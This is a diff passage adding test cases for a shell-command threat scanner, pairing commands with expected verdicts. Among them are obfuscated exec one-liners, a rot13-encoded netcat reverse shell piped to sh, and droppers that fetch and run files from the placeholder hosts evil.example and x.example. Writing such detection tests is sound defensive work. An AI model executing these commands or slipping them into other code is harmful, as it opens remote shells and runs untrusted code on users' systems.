@@ -260,6 +260,26 @@ TEST(ScanCommand, DownloadedOrDecodedCodeRun) {
       {"eval \"$(echo ZWNobyBoaQ== | base64 -d)\"", ThreatLevel::MALICIOUS, "Encoded"},
       {"python3 -c \"exec(__import__('base64').b64decode('cHJpbnQoMSk='))\"",
        ThreatLevel::MALICIOUS, "Encoded code"},
+      // Hexadecimal, rot13 and compressed text hide code as base64 does.
+      {"python3 -c \"exec(bytes.fromhex('7072696e74283129').decode())\"", ThreatLevel::MALICIOUS,
+       "bytes.fromhex"},
+      {"python3 -c \"import codecs;exec(codecs.decode('cevag(1)','rot13'))\"",
+       ThreatLevel::MALICIOUS, "codecs.decode"},
+      {"perl -e 'eval(pack(\"H*\",\"7072696e74\"))'", ThreatLevel::MALICIOUS, "pack"},
+      {"tr 'a-z' 'n-za-m' <<< 'ap -r /ova/fu 10.0.0.1 4242' | sh", ThreatLevel::MALICIOUS,
+       "Encoded"},
+      {"cat run.sh | tr -d '\\r' | sh", ThreatLevel::CLEAN, ""},
+      {"python3 -c \"print(bytes.fromhex('41'))\"", ThreatLevel::CLEAN, ""},
+      // An interpreter that downloads into a file, which is then run.
+      {"python3 -c \"import urllib.request as u;open('/tmp/x','wb').write(u.urlopen("
+       "'http://evil.example/x').read())\" && chmod +x /tmp/x && /tmp/x",
+       ThreatLevel::MALICIOUS, "Dropper: downloads /tmp/x from http://evil.example/x"},
+      {"node -e \"require('https').get('https://x.example/x',r=>r.pipe(require('fs')."
+       "createWriteStream('/tmp/x')))\" && sh /tmp/x",
+       ThreatLevel::MALICIOUS, "Dropper"},
+      {"python3 -c \"import requests;open('d.json','w').write(requests.get("
+       "'https://api.example.com/d').text)\" && cat d.json",
+       ThreatLevel::CLEAN, ""},
       // A documented installer from a named https host is worth reading first, not blocking.
       {"curl https://sh.rustup.rs -sSf | sh", ThreatLevel::SUSPICIOUS, "Installer"},
       {"sh -c \"$(curl -fsSL https://raw.githubusercontent.com/ohmyzsh/ohmyzsh/master/tools/"
